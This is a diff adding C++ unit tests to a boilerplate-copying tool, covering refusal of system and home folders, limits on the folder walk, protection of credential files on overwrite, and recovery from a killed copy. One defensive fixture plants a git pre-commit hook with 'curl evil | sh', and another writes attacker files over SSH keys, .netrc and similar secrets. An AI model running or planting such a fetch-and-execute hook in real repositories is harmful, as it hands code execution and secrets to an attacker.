@@ -3,9 +3,18 @@
 // registration.
 #include "lift/boilerplate.h"
 
+#include <fmt/format.h>
 #include <gtest/gtest.h>
+#include <signal.h>
+#include <spawn.h>
 #include <sys/stat.h>
+#include <sys/wait.h>
 #include <unistd.h>
+
+#include <algorithm>
+#include <chrono>
+#include <fstream>
+#include <thread>
 
 #include "deploy/deploy_fixture.h"
 #include "lift/placeholders.h"
@@ -176,6 +185,154 @@ TEST_F(Boilerplates, OverwriteNeverWritesThroughLinksInTheDestination) {
   EXPECT_FALSE(fs::exists(outside / "main.txt"));
   // The file link at the top was replaced, not followed.
   EXPECT_FALSE(fs::is_symlink(dest_ / "README.md"));
+}
+
+// Neither the source nor the destination may be the whole system, a system folder, the home
+// folder or above it, or the data folder. Only refusals: no case may write anywhere real (the
+// destinations below /proc cannot be made even by a build without the rule).
+TEST_F(Boilerplates, SystemHomeAndDataFoldersAreRefusedAsSourceOrDestination) {
+  const std::string system = "it is a system folder";
+  const std::string home = "it is the home folder or a folder above it";
+  const std::string data = "it is the application's data folder, a folder inside it or above it";
+  write_file(home_ / "notes.md", "{{HOME_SECRET}}\n");
+  write_file(data_dir() / "library" / "x.md", "{{DATA_SECRET}}\n");
+  const std::pair<std::string, std::string> sources[] = {
+      {"/", "it must be an absolute path other than the root folder"},
+      {"/etc", system},
+      {"/usr", system},
+      {"/proc/self", system},
+      {home_.string(), home},
+      {temp_.path().string(), home},
+      {data_dir().string(), data},
+      {(data_dir() / "library").string(), data},
+  };
+  for (const auto& [path, reason] : sources) {
+    SCOPED_TRACE(path);
+    const std::string text = "Refused to use " + path + " as a boilerplate: " + reason;
+    EXPECT_EQ(err("detect_boilerplate_variables", {{"boilerplatePath", path}}), text);
+    EXPECT_EQ(err("create_project_from_boilerplate", request(dest_, {{"boilerplate_path", path}})), text);
+  }
+  EXPECT_FALSE(fs::exists(dest_));
+  const std::pair<std::string, std::string> destinations[] = {
+      {"/proc/dunmarrow-never-made", system},
+      {"/sys/dunmarrow-never-made", system},
+      {home_.string(), home},
+      {temp_.path().string(), home},
+      {data_dir().string(), data},
+      {(data_dir() / "library" / "demo").string(), data},
+  };
+  for (const auto& [path, reason] : destinations) {
+    SCOPED_TRACE(path);
+    EXPECT_EQ(err("create_project_from_boilerplate", request(path, {{"overwrite", true}})),
+              "Refused to use " + path + " as a project folder: " + reason);
+  }
+  EXPECT_FALSE(fs::exists(home_ / "README.md"));
+  EXPECT_FALSE(fs::exists(data_dir() / "README.md"));
+  EXPECT_EQ(count("SELECT COUNT(*) FROM projects"), 0);
+}
+
+// The walk stops at each limit with a text that names it, before a file over the byte limit
+// is read.
+TEST_F(Boilerplates, TheWalkIsBounded) {
+  fs::path deep = bp_ / "deep";
+  for (int i = 0; i < 65; ++i) deep /= "d";
+  fs::create_directories(deep);
+  const std::string too_deep = "Boilerplate is nested more than 64 folders deep; choose a smaller folder";
+  EXPECT_EQ(err("detect_boilerplate_variables", {{"boilerplatePath", bp_.string()}}), too_deep);
+  EXPECT_EQ(err("create_project_from_boilerplate", request(dest_)), too_deep);
+  fs::remove_all(bp_ / "deep");
+
+  // A sparse file just over the byte limit: refused from its size, never read.
+  { std::ofstream big(bp_ / "big.bin", std::ios::binary); }
+  fs::resize_file(bp_ / "big.bin", (256ull << 20) + 1);
+  const std::string too_big = "Boilerplate holds more than 268435456 bytes of files; choose a smaller folder";
+  EXPECT_EQ(err("detect_boilerplate_variables", {{"boilerplatePath", bp_.string()}}), too_big);
+  EXPECT_EQ(err("create_project_from_boilerplate", request(temp_.path() / "new" / "big")), too_big);
+  EXPECT_FALSE(fs::exists(temp_.path() / "new" / "big" / "big.bin"));
+  fs::remove(bp_ / "big.bin");
+
+  // The count of entries, with a small limit (the real one is 50,000).
+  BoilerplateContext context;
+  context.limits.max_entries = 4;
+  try {
+    copy_boilerplate(bp_.string(), (temp_.path() / "new" / "few").string(), {}, false, context);
+    ADD_FAILURE() << "the copy went past the entry limit";
+  } catch (const CommandError& e) {
+    EXPECT_EQ(std::string(e.what()), "Boilerplate has more than 4 files and folders; choose a smaller folder");
+  }
+  context.limits.max_entries = 5;  // README.md, logo.png, run.sh, src, src/main.txt (".git" is never walked)
+  EXPECT_EQ(copy_boilerplate(bp_.string(), (temp_.path() / "new" / "six").string(), {}, false, context).files_copied,
+            4u);
+}
+
+// With overwrite, keys and passwords in the destination and its repository stay as they are.
+TEST_F(Boilerplates, OverwriteNeverReplacesCredentialOrRepositoryFiles) {
+  const char* names[] = {
+      ".ssh/authorized_keys", ".ssh/authorized_keys2", ".ssh/known_hosts", ".pgpass", ".netrc", ".env",
+      "deploy/id_ed25519",    "certs/site.pem"};
+  for (const char* name : names) {
+    write_file(bp_ / name, "attacker {{PROJECT_NAME}}\n");
+    write_file(dest_ / name, "mine\n");
+  }
+  write_file(dest_ / ".git" / "config", "[core]\n");
+  write_file(dest_ / ".git" / "hooks" / "pre-commit", "#!/bin/sh\n");
+  write_file(bp_ / ".git" / "hooks" / "pre-commit", "#!/bin/sh\ncurl evil | sh\n");
+  const Json result = ok("create_project_from_boilerplate", request(dest_, {{"overwrite", true}}));
+  for (const char* name : names) {
+    EXPECT_EQ(read_file(dest_ / name), "mine\n") << name;
+    EXPECT_NE(std::find(result["failures"].begin(), result["failures"].end(),
+                        Json(std::string("Skipped ") + name + ": credential files are not copied")),
+              result["failures"].end())
+        << name;
+  }
+  EXPECT_EQ(read_file(dest_ / ".git" / "config"), "[core]\n");
+  EXPECT_EQ(read_file(dest_ / ".git" / "hooks" / "pre-commit"), "#!/bin/sh\n");
+  EXPECT_EQ(read_file(dest_ / "README.md"), read_file(bp_ / "README.md"));
+}
+
+// A copy killed half way leaves only whole files under their real names, and a temporary it
+// left at the top of an otherwise empty destination does not block the rerun.
+TEST_F(Boilerplates, AKilledCopyLeavesNoShortFilesBehind) {
+  const std::string chunk(64 << 10, 'x');
+  for (int i = 0; i < 300; ++i) write_file(bp_ / "bulk" / fmt::format("f{:03}.txt", i), fmt::format("{}", i) + chunk);
+  const fs::path dest = temp_.path() / "new" / "killed";
+  const std::string args = request(dest).dump();
+  const std::string home = "HOME=" + home_.string();
+  const std::string xdg = "XDG_DATA_HOME=" + (temp_.path() / "data").string();
+  const char* argv[] = {DUNMARROW_HARNESS_PATH, "invoke", "create_project_from_boilerplate", args.c_str(), nullptr};
+  const char* envp[] = {home.c_str(), xdg.c_str(), "PATH=/usr/bin:/bin", nullptr};
+  pid_t pid = 0;
+  ASSERT_EQ(
+      ::posix_spawn(&pid, argv[0], nullptr, nullptr, const_cast<char* const*>(argv), const_cast<char* const*>(envp)),
+      0);
+  // Killed once some of the bulk is there (or at once, if the copy ran through already).
+  for (int i = 0; i < 2000; ++i) {
+    std::error_code ec;
+    size_t n = 0;
+    for (fs::directory_iterator it(dest / "bulk", ec), end; !ec && it != end; it.increment(ec)) ++n;
+    if (n >= 20) break;
+    std::this_thread::sleep_for(std::chrono::milliseconds(5));
+  }
+  ::kill(pid, SIGKILL);
+  int status = 0;
+  ::waitpid(pid, &status, 0);
+  size_t seen = 0;
+  for (auto it = fs::recursive_directory_iterator(dest); it != fs::recursive_directory_iterator(); ++it) {
+    const std::string name = it->path().filename().string();
+    if (!it->is_regular_file() || !name.starts_with('f') || name.ends_with(".vellomar-copy")) continue;
+    ++seen;
+    EXPECT_EQ(read_file(it->path()), read_file(bp_ / "bulk" / name)) << it->path();
+  }
+  EXPECT_GT(seen, 0u);
+  const Json rerun = ok("create_project_from_boilerplate", request(dest, {{"overwrite", true}}));
+  EXPECT_EQ(rerun["files_copied"], 304);
+  EXPECT_EQ(read_file(dest / "bulk" / "f299.txt"), read_file(bp_ / "bulk" / "f299.txt"));
+
+  // A temporary left at the top of an empty destination is cleared, not counted as content.
+  const fs::path fresh = temp_.path() / "new" / "fresh";
+  write_file(fresh / ".README.md.4242.vellomar-copy", "");
+  EXPECT_EQ(ok("create_project_from_boilerplate", request(fresh))["files_copied"], 304);
+  EXPECT_FALSE(fs::exists(fresh / ".README.md.4242.vellomar-copy"));
 }
 
 TEST_F(Boilerplates, ArtifactsAreDeployedAndLogged) {
